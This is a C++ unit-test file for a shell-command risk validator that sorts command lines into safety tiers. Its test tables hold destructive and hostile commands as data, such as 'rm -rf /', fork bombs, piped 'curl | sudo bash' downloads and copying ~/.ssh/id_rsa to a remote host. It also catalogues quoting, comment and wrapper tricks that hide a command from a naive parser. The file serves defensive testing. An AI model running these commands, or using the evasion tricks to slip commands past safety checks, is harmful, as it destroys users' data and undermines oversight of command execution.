/*
 * Feeds shell lines to the validator and pins the resulting tier and, where it matters, the exact
 * findings and the safer alternative. Whole-line tests go through assess; others call the static
 * helpers for paths, wrappers, inline code and substitutions directly, so a failure there points
 * to one parsing step. A further group runs lines in real shells with a harmless marker to prove
 * that the hidden command executes, and only then assesses the same line with a dangerous command
 * in its place. The last test feeds very long, deeply nested lines to check that limits lead to
 * caution.
 */
#include "KorvexSafety/Assessment/SecurityValidator.hpp"

#include <gtest/gtest.h>
#include <filesystem>

#include "KorvexSafety/RealShell.hpp"
#include "support/TestSupport.hpp"

namespace korvex {
namespace {

using Tier = RiskAssessment::Tier;
using Words = std::vector<std::string>;

// These sentences are compared character by character, dashes included, so a change of wording in
// the validator has to be repeated here.
const std::string kRootWipe = "Deletes everything from the root of the disk — wipes the entire system.";
const std::string kForce = "The force flag skips every confirmation.";
const std::string kForkBomb = "Fork bomb: spawns processes without limit until the machine locks up.";
const std::string kPriv = "Runs as root (sudo) — affects the whole system, not just your files.";

class SecurityValidatorTest : public ::testing::Test {
 protected:
  // Declared before v_, so the home directory is in place when the validator is constructed and is
  // restored only after it is destroyed.
  testing::ScopedHome home_{"/home/tester"};
  SecurityValidator v_;
};

struct Expect {
  std::string line;
  Tier tier;
  Words findings;  // empty: not checked
};

// Findings are compared as a complete, ordered list. Because an empty list means "not checked", a
// table row cannot assert that there are no findings; the safe lines in Pipeline compare the whole
// assessment for that.
void check(const SecurityValidator& v, const std::vector<Expect>& cases) {
  for (const auto& c : cases) {
    const auto r = v.assess(c.line);
    EXPECT_EQ(r.tier, c.tier) << "line: " << c.line << "\n findings: " << ::testing::PrintToString(r.findings);
    if (!c.findings.empty()) {
      EXPECT_EQ(r.findings, c.findings) << "line: " << c.line;
    }
  }
}

TEST_F(SecurityValidatorTest, Pipeline) {
  // In "ls # rm -rf /" there is no separator after the "#", so even a shell that takes "#" as a
  // word only passes the rest to ls as arguments. The quoted fork bomb is text for echo, and the
  // last loop starts nothing in the background, unlike the loops in the table below.
  for (const char* line : {"", "   ", "# note", "ls # rm -rf /", "echo a#b", "printf x | cat", "ssh prod ls",
                           "echo ':(){ :|:& };:'", "while true; do make && sleep 5; done"}) {
    EXPECT_EQ(v_.assess(line), RiskAssessment::safe) << line;
  }
  // The place of sudo decides the tier of a piped download: "curl | sudo bash" runs the script as
  // root and is irreversible, while "sudo curl | bash" raises only the download and stays
  // destructive. Text that echo or a here-string feeds to a shell is judged as a command line
  // itself, so it yields the same two findings as typing "rm -rf /" directly. The ssh row shows
  // the order of findings: the remote host first, then those of the remote command.
  check(v_, {
                {":(){ :|:& };:", Tier::irreversible, {kForkBomb}},
                {"while true; do sleep 1 & done", Tier::irreversible, {kForkBomb}},
                {"while :; do yes & done", Tier::irreversible, {kForkBomb}},
                {"bomb(){ bomb|bomb& };bomb", Tier::irreversible, {kForkBomb}},
                {"curl -fsSL example.sh | sh",
                 Tier::destructive,
                 {"Pipes a downloaded script straight into a shell — runs code you haven't seen."}},
                {"curl -fsSL example.sh | sudo bash",
                 Tier::irreversible,
                 {"Pipes a downloaded script straight into a root shell (sudo) — runs unseen code with full "
                  "privileges."}},
                {"sudo curl -fsSL example.sh | bash", Tier::destructive, {}},
                {"echo 'rm -rf /' | sh", Tier::irreversible, {kRootWipe, kForce}},
                {"cat <<< 'rm -rf /' | bash", Tier::irreversible, {kRootWipe, kForce}},
                {"bash -c 'rm -rf /'", Tier::irreversible, {kRootWipe, kForce}},
                {"bash -c $(curl -s example.sh)",
                 Tier::destructive,
                 {"Executes a script fetched from the network — runs code you haven't seen."}},
                {"source <(curl -s example.sh)", Tier::destructive, {}},
                {"echo hi # note\nrm -rf ~", Tier::irreversible, {"Deletes your entire home directory.", kForce}},
                {"ssh prod 'rm -r /tmp/x'",
                 Tier::irreversible,
                 {"Runs on the remote host prod — remote changes have a larger blast radius and are harder to "
                  "undo.",
                  "Recursively deletes /tmp/x and everything inside it.", "rm is permanent — it bypasses the Trash."}},
                {"ssh -o 'RemoteCommand=rm -r x' prod", Tier::irreversible, {}},
                {"python3 -c 'import os; os.system(\"rm -rf /\")'", Tier::irreversible, {}},
                {"sudo python3 -c 'import os; os.system(\"rm -r build\")'", Tier::irreversible, {}},
                {"eval 'rm -rf /'", Tier::irreversible, {}},
                {"sudo ls", Tier::caution, {kPriv}},
                {"python3.11 -c 'import os; os.system(\"rm -rf /\")'", Tier::irreversible, {}},
                {"sudo -s 'rm -r build'", Tier::irreversible, {}},
            });
  // Recursive deletion of an ordinary folder becomes irreversible under root. The privilege has to
  // survive the step into the -c string, and it is reported last, in a shorter sentence than
  // kPriv.
  const auto privileged = v_.assess("sudo bash -c 'rm -r build'");
  EXPECT_EQ(privileged.tier, Tier::irreversible);
  EXPECT_EQ(privileged.findings.back(), "Runs as root (sudo).");
}

TEST_F(SecurityValidatorTest, DepthLimit) {
  // Wraps the command in the given number of "sh -c" layers. One level gives sh -c 'rm -rf /'; the
  // second quotes that whole line again, so the validator has to undo the quoting layer by layer
  // to reach the command.
  auto nest = [](int levels) {
    std::string line = "rm -rf /";
    for (int i = 0; i < levels; ++i) {
      std::string quoted;
      // A single quote cannot be escaped inside single quotes, so each one becomes four
      // characters: close the string, an escaped quote, and open it again.
      for (char c : line) quoted += c == '\'' ? std::string("'\\''") : std::string(1, c);
      line = "sh -c '" + quoted + "'";
    }
    return line;
  };
  // Six layers are the deepest that are still read through to the command.
  EXPECT_EQ(v_.assess(nest(6)).tier, Tier::irreversible);
  // Past the depth nothing is seen, so the answer is caution, never safe.
  EXPECT_EQ(v_.assess(nest(7)).tier, Tier::caution);
}

TEST_F(SecurityValidatorTest, VerbRules) {
  // Several rows come in pairs that mark a boundary. Three levels up counts as the root, two do
  // not. Appending to out.txt is safe and overwriting it is caution, yet both are irreversible on
  // /etc/hosts. The relative etc/hosts is treated like the absolute path, since the working
  // directory is not part of the line. "git checkout main" is safe, but with "--" and a file it
  // discards changes.
  check(
      v_,
      {
          {"rm -rf /", Tier::irreversible, {kRootWipe, kForce}},
          {"rm -r /*", Tier::irreversible, {kRootWipe}},
          {"rm -rf ../../..", Tier::irreversible, {}},
          {"rm -rf ../..", Tier::destructive, {}},
          {"rm -rf ~", Tier::irreversible, {"Deletes your entire home directory.", kForce}},
          {"rm -rf $HOME/*", Tier::irreversible, {"Deletes your entire home directory.", kForce}},
          {"rm -rf ~bob", Tier::irreversible, {}},
          {"rm -rf ~/Downloads",
           Tier::destructive,
           {"Recursively deletes ~/Downloads and everything inside it.", "The force flag deletes without prompting.",
            "rm is permanent — it bypasses the Trash."}},
          {"sudo rm -rf /usr/local/lib/x",
           Tier::irreversible,
           {"Deletes a protected system location (/usr/local/lib/x) — can render the system unbootable.", kForce,
            "Runs as root (sudo), so system files aren't protected."}},
          {"rm -r /lib/modules", Tier::irreversible, {}},
          {"rm -r /srv/www", Tier::irreversible, {}},
          {"rm *.log",
           Tier::destructive,
           {"Deletes every file matching *.log.", "rm is permanent — it bypasses the Trash."}},
          {"rm a.txt", Tier::caution, {"Deletes a.txt. rm bypasses the Trash — there's no undo."}},
          {"rm", Tier::caution, {"Deletes the target. rm bypasses the Trash — there's no undo."}},
          {"echo x > /etc/hosts", Tier::irreversible, {"Overwrites a protected system file (/etc/hosts)."}},
          {"echo x >> /etc/hosts", Tier::irreversible, {"Appends to a protected system file (/etc/hosts)."}},
          {"echo x > /proc/sys/kernel/x", Tier::irreversible, {}},
          {"echo x > out.txt", Tier::caution, {"Overwrites the contents of out.txt."}},
          {"echo x >> out.txt", Tier::safe, {}},
          {"ls > /dev/null", Tier::safe, {}},
          {"ls > out 2>&1", Tier::caution, {"Overwrites the contents of out."}},
          {"ls 2>&1 | grep x", Tier::safe, {}},
          {"cat img > /dev/disk4", Tier::irreversible, {}},
          {"cat img > /dev/mmcblk0", Tier::irreversible, {}},
          {"echo x > etc/hosts", Tier::irreversible, {"Overwrites a protected system file (etc/hosts)."}},
          {"tee /dev/null", Tier::safe, {}},
          {"rm -rf ${HOME}", Tier::irreversible, {"Deletes your entire home directory.", kForce}},
          {"dd if=a of=/dev/rdisk2", Tier::irreversible, {}},
          {"dd if=a of=b.img", Tier::destructive, {"Overwrites b.img at the block level."}},
          {"dd if=a", Tier::caution, {"dd performs a low-level copy."}},
          {"chmod -R 755 /usr/local", Tier::irreversible, {}},
          {"chmod 777 f", Tier::caution, {"Grants world-writable permissions (777) — anyone can modify these files."}},
          {"chmod -R 755 build", Tier::caution, {"Recursively changes permissions/ownership under 755 build."}},
          {"git push -f", Tier::destructive, {}},
          {"git push --force-with-lease", Tier::safe, {}},
          {"git push origin +main", Tier::destructive, {}},
          {"git clean -fd", Tier::destructive, {}},
          {"git clean -n", Tier::safe, {}},
          {"git checkout main", Tier::safe, {}},  // switches branch, discards nothing
          {"git checkout -- main.c", Tier::caution, {"Discards local changes to the listed files."}},
          {"diskutil list", Tier::safe, {}},
          {"sudo diskutil list", Tier::safe, {}},
          {"diskutil eraseDisk APFS X disk4", Tier::irreversible, {}},
          {"csrutil disable", Tier::destructive, {}},
          {"csrutil status", Tier::safe, {}},
          {"mv a /dev/null", Tier::destructive, {"Moving into /dev/null permanently discards the data."}},
          {"mv a b", Tier::caution, {"Moves files — can overwrite the destination."}},
          {"cp /etc/hosts ./h", Tier::irreversible, {}},
          {"mkfs.ext4 /dev/sdb1", Tier::irreversible, {}},
          {"perl -e 'fork while fork'", Tier::irreversible, {}},
          {"systemctl reboot", Tier::caution, {"Shuts down or reboots the machine."}},
          {"scp ~/.ssh/id_rsa host:/tmp/", Tier::irreversible, {}},
      });
  // The alternative is built from the command itself: "rm -rf ~/Downloads" loses the f, keeps the
  // r and gains -i. A bare rm has no target to put into a suggestion, so it gets none.
  const auto git = v_.assess("git push -f");
  EXPECT_EQ(git.saferAlternative, "git push --force-with-lease");
  EXPECT_EQ(v_.assess("rm -rf ~/Downloads").saferAlternative, "rm -i -r ~/Downloads");
  EXPECT_EQ(v_.assess("rm *.log").saferAlternative, "rm -i *.log");
  EXPECT_FALSE(v_.assess("rm").saferAlternative);
  EXPECT_EQ(v_.assess("git clean -fd").saferAlternative, "git clean -n  (dry run — lists what would be removed)");
}

TEST_F(SecurityValidatorTest, Paths) {
  using K = SecurityValidator::TargetKind;
  // /tmp/x is ordinary but /private/tmp/x is protected, so the two spellings are not treated as
  // one place. Words may still carry shell punctuation: the parentheses around /etc/hosts must not
  // hide the path. An unknown variable such as $OTHER is left ordinary, while ${HOME} is
  // recognised as the home directory.
  const std::vector<std::pair<std::string, K>> cases = {
      {"/tmp/x", K::ordinary},
      {"/private/tmp/x", K::protectedLocation},
      {"/var/log", K::protectedLocation},
      {"/", K::root},
      {"/*", K::root},
      {"~", K::home},
      {"~/*", K::home},
      {"${HOME}", K::home},
      {"$OTHER/x", K::ordinary},
      {"../../..", K::root},
      {"..", K::ordinary},
      {"(/etc/hosts)", K::protectedLocation},
      {"/proc/1", K::protectedLocation},
  };
  for (const auto& [word, kind] : cases) EXPECT_EQ(SecurityValidator::classifyTarget(word), kind) << word;
  // The missing leading slash is added, "." is dropped and "a/.." cancels out, which leaves
  // /etc/hosts.
  EXPECT_EQ(SecurityValidator::canonicalizeAbsolute("etc/./a/../hosts"), "/etc/hosts");
  EXPECT_EQ(SecurityValidator::expandHome("~/x"), "/home/tester/x");
  // "-rf" splits into two letters, and "--Recursive=yes" is lowercased and loses its value. After
  // "--" nothing is an option any more, so "-x" is a positional.
  const SecurityValidator::ParsedArgs parsed({"-rf", "--Recursive=yes", "--", "-x", "-"});
  EXPECT_EQ(parsed.shortFlags, (std::set<std::string>{"r", "f"}));
  EXPECT_EQ(parsed.longFlags, (std::set<std::string>{"recursive"}));
  EXPECT_EQ(parsed.positionals, (Words{"-x", "-"}));
}

TEST_F(SecurityValidatorTest, Unwrapping) {
  using E = SecurityValidator::EffectiveCommand;
  // Expected values are the command's name without its directory, its arguments, and whether it
  // runs as root. Wrappers are peeled off together with their options and the values of those
  // options; otherwise "nice -n 5 make" would be taken for a command named 5. "su -c" becomes "sh
  // -c", so its string can be read as a nested line. The word "x)" may be a case pattern or a
  // command closing a subshell, so it keeps the name x and sets the fourth field. Plain xargs runs
  // echo by default.
  const std::vector<std::pair<Words, E>> cases = {
      {{"sudo", "-u", "bob", "rm", "x"}, {"rm", {"x"}, true}},
      {{"sudo"}, {"", {}, true}},
      {{"FOO=1", "BAR=2"}, {"", {}, false}},
      {{"/usr/bin/env", "A=1", "python3", "-c", "x"}, {"python3", {"-c", "x"}, false}},
      {{"nohup", "./run.sh"}, {"run.sh", {}, false}},
      {{"sudo", "FOO=1", "rm", "-r", "d"}, {"rm", {"-r", "d"}, true}},
      {{"(cd", "src"}, {"cd", {"src"}, false}},
      // Wrappers' own options and their values.
      {{"nice", "-n", "5", "make"}, {"make", {}, false}},
      {{"nice", "-19", "make"}, {"make", {}, false}},
      {{"env", "-i", "rm", "x"}, {"rm", {"x"}, false}},
      {{"env", "-u", "PATH", "rm", "x"}, {"rm", {"x"}, false}},
      {{"env", "-i", "-S", "rm -rf /"}, {"rm", {"-rf", "/"}, false}},
      {{"time", "-p", "rm", "x"}, {"rm", {"x"}, false}},
      {{"sudo", "-g", "wheel", "rm", "x"}, {"rm", {"x"}, true}},
      {{"sudo", "--user=bob", "-E", "rm", "x"}, {"rm", {"x"}, true}},
      {{"timeout", "-s", "KILL", "5", "rm", "x"}, {"rm", {"x"}, false}},
      {{"stdbuf", "-o", "0", "rm", "x"}, {"rm", {"x"}, false}},
      {{"ionice", "-c", "3", "rm", "x"}, {"rm", {"x"}, false}},
      {{"setsid", "-w", "rm", "x"}, {"rm", {"x"}, false}},
      {{"chrt", "-f", "99", "rm", "x"}, {"rm", {"x"}, false}},
      {{"taskset", "-c", "0-3", "rm", "x"}, {"rm", {"x"}, false}},
      {{"xargs", "-0", "-n", "1", "rm", "-f"}, {"rm", {"-f"}, false}},
      {{"xargs"}, {"echo", {}, false}},
      {{"exec", "-a", "name", "rm", "x"}, {"rm", {"x"}, false}},
      {{"pkexec", "rm", "x"}, {"rm", {"x"}, true}},
      {{"su", "-c", "rm x"}, {"sh", {"-c", "rm x"}, true}},
      {{"if", "!", "rm", "x"}, {"rm", {"x"}, false}},
      {{"f()", "{", "rm", "x"}, {"rm", {"x"}, false}},
      {{"case", "x", "in", "x)", "rm", "x"}, {"x", {"rm", "x"}, false, true}},
      // An option that wants a value, standing last.
      {{"doas", "-u"}, {"", {}, true}},
      {{"nice", "-n"}, {"", {}, false}},
  };
  for (const auto& [words, expected] : cases) {
    EXPECT_EQ(SecurityValidator::effectiveCommand(words), expected) << ::testing::PrintToString(words);
  }
  EXPECT_EQ(SecurityValidator::cleanTarget("`whoami`"), "whoami");
  EXPECT_EQ(SecurityValidator::cleanTarget("$(pwd)"), "pwd");
  EXPECT_EQ(SecurityValidator::cleanTarget("{}"), "");
  // Without a word after it, -c has no argument to return, and the lookup must not run past the
  // end.
  EXPECT_EQ(SecurityValidator::dashCArgument({"-c"}), std::nullopt);
  EXPECT_EQ(SecurityValidator::dashCArgument({"-x", "-c", "ls"}), "ls");
  EXPECT_EQ(SecurityValidator::dashCArgument({"-c", "--", "rm x"}), "rm x");
  // A shell finishes reading its options before it takes the command string, so -c does not simply
  // claim the next word: "-o pipefail" is skipped with its value.
  EXPECT_EQ(SecurityValidator::dashCArgument({"-c", "-o", "pipefail", "rm x"}), "rm x");
  EXPECT_EQ(SecurityValidator::dashCArgument({"--command", "x"}), std::nullopt);
  // Separate flags each contribute their code, in the order of the words, so none hides behind
  // another.
  EXPECT_EQ(SecurityValidator::inlineCodeArguments({"--eval", "a", "-e", "b"}), (Words{"a", "b"}));
  EXPECT_TRUE(SecurityValidator::inlineCodeArguments({"-e"}).empty());
  // "-pe" is perl's -p and -e: the next word is the code (the letters after
  // a code letter are kept too, in case they are its code).
  EXPECT_EQ(SecurityValidator::inlineCodeArguments({"-pe", "x"}), (Words{"e", "x"}));
  // Here the code is glued to its flag, after "=" or directly after the letter.
  EXPECT_EQ(SecurityValidator::inlineCodeArguments({"--eval=a", "-cprint(1)"}), (Words{"a", "print(1)"}));
  EXPECT_EQ(SecurityValidator::quotedLiterals("os.system('rm -rf /tmp/x')"), (Words{"rm -rf /tmp/x"}));
  EXPECT_EQ(SecurityValidator::quotedLiterals("f('b') + g(\"a\")"), (Words{"b", "a"}));  // in order
  // Perl and Ruby quoting forms count as literals too. Inner braces are balanced, so the first one
  // yields "a {b}" whole, and the escaped quote is unescaped. The trailing "seq(1)" yields
  // nothing: its q belongs to a longer name and is no quoting operator.
  EXPECT_EQ(SecurityValidator::quotedLiterals("system q{a {b}}; qq(c); `d`; %x[e]; \"f\\\"g\"; seq(1)"),
            (Words{"a {b}", "c", "d", "e", "f\"g"}));
  // The words were split at blanks, so a substitution is spread over several of them and the
  // downloader's name still carries its "$(" or backtick. A sudo in front is looked through, while
  // a plain curl outside a substitution does not count.
  EXPECT_TRUE(SecurityValidator::mentionsDownloadInSubstitution({"bash", "-c", "$(curl", "-s", "x)"}));
  EXPECT_TRUE(SecurityValidator::mentionsDownloadInSubstitution({"bash", "`wget", "-qO-", "x`"}));
  EXPECT_TRUE(SecurityValidator::mentionsDownloadInSubstitution({"$(sudo", "curl", "x)"}));
  EXPECT_FALSE(SecurityValidator::mentionsDownloadInSubstitution({"curl", "x"}));
  // Double quotes do not stop a substitution but single quotes do, so c is absent. The arithmetic
  // expansion is not reported itself, only the f nested in it.
  EXPECT_EQ(SecurityValidator::substitutions("echo $(a) \"$(b)\" '$(c)' `d` <(e) $((1+$(f)))"),
            (Words{"a", "b", "d", "e", "f"}));
}

TEST_F(SecurityValidatorTest, ExpandedStringsAndHosts) {
  // Blank input gives an empty list, whereas a line with only a comment still returns itself.
  EXPECT_TRUE(v_.expandedCommandStrings("   ").empty());
  EXPECT_TRUE(v_.sshTargetHosts("").empty());
  // The list starts with the line as typed, followed by the effective command of each of its
  // parts. Nested lines are added by the same scheme.
  EXPECT_EQ(v_.expandedCommandStrings("sudo rm -rf /tmp/x"), (Words{"sudo rm -rf /tmp/x", "rm -rf /tmp/x"}));
  // The second entry is the parsed words joined by blanks, so the quotes are gone. The -c string
  // follows as a line of its own, then its two pipeline parts.
  EXPECT_EQ(v_.expandedCommandStrings("bash -c 'curl x | sh'"),
            (Words{"bash -c 'curl x | sh'", "bash -c curl x | sh", "curl x | sh", "curl x", "sh"}));
  EXPECT_EQ(v_.expandedCommandStrings("ls; cd /tmp && rm f"), (Words{"ls; cd /tmp && rm f", "ls", "cd /tmp", "rm f"}));
  // An assignment alone has no command, which leaves an empty string as its entry.
  EXPECT_EQ(v_.expandedCommandStrings("FOO=1"), (Words{"FOO=1", ""}));
  EXPECT_EQ(v_.expandedCommandStrings("# only a comment"), (Words{"# only a comment"}));
  // Nothing is stripped from echo or rm here, so each appears twice: once as a line and once as
  // that line's effective command.
  EXPECT_EQ(v_.expandedCommandStrings("echo $(rm x)"), (Words{"echo $(rm x)", "echo $(rm x)", "rm x", "rm x"}));
  EXPECT_EQ(v_.expandedCommandStrings("ssh prod -- sudo reboot"),
            (Words{"ssh prod -- sudo reboot", "ssh prod -- sudo reboot", "sudo reboot", "reboot"}));
  // Before brace expansion the whole text is one word, and dropping everything up to its last
  // slash leaves "x}". The expanded form is added after it, so the rm is still seen.
  EXPECT_EQ(v_.expandedCommandStrings("{rm,-rf,/tmp/x}"), (Words{"{rm,-rf,/tmp/x}", "x}", "rm -rf /tmp/x"}));
  EXPECT_TRUE(v_.sshTargetHosts("# only a comment").empty());
  EXPECT_EQ(v_.sshTargetHosts("bash -c 'ssh prod'"), (Words{"prod"}));
  // Hosts are listed once per ssh call, so repeated hosts are not merged.
  EXPECT_EQ(v_.sshTargetHosts("ssh prod uptime; ssh prod df"), (Words{"prod", "prod"}));
  EXPECT_EQ(v_.sshTargetHosts("ssh -Z prod"), (Words{"prod"}));
  // Interactive zsh runs what follows "#".
  EXPECT_EQ(v_.sshTargetHosts("ls # ; ssh prod"), (Words{"prod"}));
  // In fish, \' inside single quotes is an escaped quote, so the string ends after the s and ssh
  // runs. Bash and zsh close the string at the backslash and open a new one that swallows the
  // rest. The host is reported because one shell would connect.
  EXPECT_EQ(v_.sshTargetHosts("echo 'it\\'s' ; ssh prod"), (Words{"prod"}));
  const auto expanded = v_.expandedCommandStrings("ls # ; sudo rm x");
  // Only membership is checked, because reading "#" both as a comment and as a word can add
  // further entries to the list.
  EXPECT_NE(std::find(expanded.begin(), expanded.end(), "rm x"), expanded.end());
}

// Lines that hide a command from a naive reading. `{}` stands for the hidden
// command: each line is run in the real shells with a harmless marker command
// to show that they run it, then assessed with "rm -rf /" in its place.
struct Bypass {
  std::string line;
  // Empty when the line is not run anywhere, only assessed, as for "sudo -g wheel {}".
  Words shells;  // the shells that run the hidden command from -c
};

TEST_F(SecurityValidatorTest, HiddenCommandsAreFound) {
  // Many rows depend on where a quote or comment really ends. In the first, the inner quote is
  // escaped, so the string closes before the semicolon and the command runs; a reader that stops
  // at the escaped quote would take the command for quoted text. In the third, the escaped blank
  // joins the "#" to a word, so no comment starts. Others move the command name: an unset $EMPTY
  // vanishes and the next word is run, and redirections may come before the name.
  const std::vector<Bypass> cases = {
      {"echo \"\\\"\" ; {}", {"bash", "zsh"}},
      {"echo $'\\'' ; {}", {"bash", "zsh"}},
      {"echo \\ # ; {}", {"bash", "zsh"}},
      {"echo \"\\\" #\" ; {}", {"bash", "zsh"}},
      {"echo hi # ; {}", {}},  // interactive zsh: see CommentsOfInteractiveZsh
      {"bash -c -- '{}'", {"bash", "zsh"}},
      {"nice -n 19 {}", {"bash", "zsh"}},
      {"env -i {}", {"bash", "zsh"}},
      {"env -u PATH {}", {"bash", "zsh"}},
      {"env -S '{}'", {"bash", "zsh"}},
      {"time -p {}", {"bash"}},
      {"sudo -g wheel {}", {}},
      {"timeout 5 {}", {"bash", "zsh"}},
      {"stdbuf -o0 {}", {"bash", "zsh"}},
      {"ionice -c3 {}", {"bash", "zsh"}},
      {"setsid -w {}", {"bash", "zsh"}},
      {"taskset -c 0 {}", {"bash", "zsh"}},
      {"command -p {}", {"bash", "zsh"}},
      {"exec -a x {}", {"bash", "zsh"}},
      {"echo $({})", {"bash", "zsh"}},
      {"echo \"$({})\"", {"bash", "zsh"}},
      {"echo `{}`", {"bash", "zsh"}},
      {"cat <({})", {"bash", "zsh"}},
      {"echo $(case x in x) {};; esac)", {"bash", "zsh"}},
      {"echo \"$(case x in (x) {};; esac)\"", {"bash", "zsh"}},
      {"echo `echo \\`{}\\``", {"bash", "zsh"}},
      {"x=$({})", {"bash", "zsh"}},
      {"echo \"it's $({})\"", {"bash", "zsh"}},
      {"echo \"$(printf '\"')\" ; {}", {"bash", "zsh"}},
      {"cat <<EOF\nit's $({})\nEOF", {"bash", "zsh"}},
      {"cat <<'EOF'\n'\nEOF\n{}", {"bash", "zsh"}},
      {"if {}; then :; fi", {"bash", "zsh"}},
      {"! {}", {"bash", "zsh"}},
      {"f() { {}; }; f", {"bash", "zsh"}},
      {"function f { {}; }; f", {"bash", "zsh"}},
      {"case x in x) {};; esac", {"bash", "zsh"}},
      {"case x in y|x) {};; esac", {"bash", "zsh"}},
      {"{ {}; }", {"bash", "zsh"}},
      {"$EMPTY {}", {"bash", "zsh"}},
      {"true &! {}", {"zsh"}},
      {"true |& {}", {"bash", "zsh"}},
      {"git -c alias.x='!{}' x", {}},
      {"trap '{}' EXIT", {"bash", "zsh"}},
      {"bash <<< '{}'", {"bash", "zsh"}},
      {"> /dev/null {}", {"bash", "zsh"}},
      {"2>/dev/null < /dev/null {}", {"bash", "zsh"}},
      {"`case `{}", {"bash"}},
      {"$(true){}", {"bash", "zsh"}},
      {"(){ {} }", {"zsh"}},
      {"(){} && :", {"zsh"}},
      {"() {} && :", {"zsh"}},
      {"echo 'it\\'s' ; {}", {"fish"}},
      {"echo ({})", {"fish"}},
      {"true; and {}", {"fish"}},
      {"false; or {}", {"fish"}},
      {"not {}", {"fish"}},
      {"sh -c \"$(printf '{}')\"", {"bash", "zsh"}},
      {"alias ls='{}'", {}},
      {"watch -n 1 '{}'", {}},
      {"ls /(e:'{}':) >/dev/null", {"zsh"}},
      {"find /var/empty -maxdepth 0 -exec {} \\;", {}},
  };
  testing::TempDir dir;
  int index = 0;
  for (const auto& c : cases) {
    for (const auto& shell : c.shells) {
      // Each run gets its own marker name, so a file left by one shell cannot make the check pass
      // for the next.
      const auto mark = dir / ("mark" + std::to_string(index++));
      auto line = c.line;
      // Only the first {} is replaced, and each row needs one: without it find returns npos and
      // replace throws. The absolute path keeps touch working in rows such as "env -u PATH", which
      // take the search path away.
      line.replace(line.find("{}"), 2, "/usr/bin/touch " + mark.string());
      testing::runShell(shell, line);
      EXPECT_TRUE(std::filesystem::exists(mark)) << shell << " does not run the hidden command of: " << c.line;
    }
    // The template is copied afresh, outside the shell loop, so rows without shells are assessed
    // too. This version with rm goes only to assess; what the shells receive is the touch version.
    auto line = c.line;
    line.replace(line.find("{}"), 2, "rm -rf /");
    EXPECT_EQ(v_.assess(line).tier, Tier::irreversible) << line;
  }
}

// Interactive zsh (without interactivecomments) reads "#" as a word, so the
// command after it runs; bash does not run it. The assessment must follow zsh.
TEST_F(SecurityValidatorTest, CommentsOfInteractiveZsh) {
  // The lines are typed into interactive shells because a zsh given its line with -c treats "#" as
  // a comment and would not show the difference.
  testing::TempDir dir;
  const auto zshMark = dir / "zsh";
  const auto bashMark = dir / "bash";
  testing::typeInteractively("zsh", "echo hi # ; /usr/bin/touch " + zshMark.string());
  testing::typeInteractively("bash", "echo hi # ; /usr/bin/touch " + bashMark.string());
  EXPECT_TRUE(std::filesystem::exists(zshMark));
  EXPECT_FALSE(std::filesystem::exists(bashMark));
  EXPECT_EQ(v_.assess("echo hi # ; rm -rf /").tier, Tier::irreversible);
  // A leading "#" is no exception: the semicolon still ends that word's command, and the rm after
  // it counts.
  EXPECT_EQ(v_.assess("# ; rm -rf /").tier, Tier::irreversible);
}

TEST_F(SecurityValidatorTest, OtherBypassesAreAtLeastDestructive) {
  for (const char* line :
       {"{rm,-rf,/}", "=rm -rf /", "/bin/r? -rf /", "/?\?\?/[r]m -rf /", "rm -rf \\\n/", "r${EMPTY}m -rf /",
        "$'\\x72\\x6d' -rf /", "echo x >| /etc/passwd", "echo x >& /etc/passwd", "echo x >! /etc/passwd",
        "echo x &> /etc/passwd", "find / -delete", "find ~ -exec rm -rf {} +", "ssh prod -- rm -rf /",
        "ssh prod -t rm -rf /", "mosh prod -- rm -rf /", "sudo -u root -- rm -rf /", "xargs -a list rm -rf /"}) {
    EXPECT_EQ(v_.assess(line).tier, Tier::irreversible) << line;
  }
  // Git's global options, with their values, have to be skipped to find the subcommand: in "git -C
  // repo push --force" the word repo is not it. In "-uf" the force flag is bundled with another
  // letter. For xargs the targets arrive on standard input, so the rm is judged without them.
  for (const char* line : {"git -C repo push --force", "git -c user.name=x push -f", "git --git-dir=.git push -uf",
                           "find . -name '*.o' -delete", "echo / | xargs rm -rf", "find . -exec rm -rf {} \\;"}) {
    EXPECT_GE(v_.assess(line).tier, Tier::destructive) << line;
  }
  // The command's name is known only once printf has run, so the line cannot be judged by its
  // verb; caution is the least it may get.
  EXPECT_GE(v_.assess("$(printf rm) -rf /").tier, Tier::caution);
}

}  // namespace
}  // namespace korvex

namespace korvex {
namespace {

// Hostile 64 KB lines: deep nesting must neither exhaust the stack nor hide
// what follows it.
TEST_F(SecurityValidatorTest, DeeplyNestedLinesStayBounded) {
  // Appends whole pieces until the text has at least 65536 characters, so it can end slightly
  // above that but never in the middle of a piece.
  auto repeat = [](const std::string& piece) {
    std::string s;
    while (s.size() < (64u << 10)) s += piece;
    return s;
  };
  // These openers are left unclosed, so whether the final rm is a command or part of the nesting
  // depends on the piece. The test therefore asks only that the answer is not safe.
  for (const auto& piece :
       {std::string("\"'$(\""), std::string("$("), std::string("\"$("), std::string("${"), std::string("`")}) {
    const auto r = v_.assess(repeat(piece) + " ; rm -rf /");
    EXPECT_GE(r.tier, Tier::caution) << piece;
  }
  // 32768 short commands come first, yet the last one decides the tier: a long flat line must be
  // read to its end.
  EXPECT_EQ(v_.assess(repeat("a;") + "rm -rf /").tier, Tier::irreversible);
  // The opening of a function repeated thousands of times has no pipe and no background call, so
  // it must not be mistaken for a fork bomb.
  EXPECT_EQ(v_.assess(repeat(":(){ ")).tier, Tier::safe);
  // Past the brace-expansion cap and the nesting cap: caution.
  EXPECT_EQ(v_.assess(repeat("{a,b}")).tier, Tier::caution);
  // The pieces are 3 characters long, which makes 21846 open subshells. Giving up on them must
  // raise the tier, because a command could sit below the depth that was read.
  EXPECT_EQ(v_.assess(repeat("(a ")).tier, Tier::caution);
}

}  // namespace
}  // namespace korvex
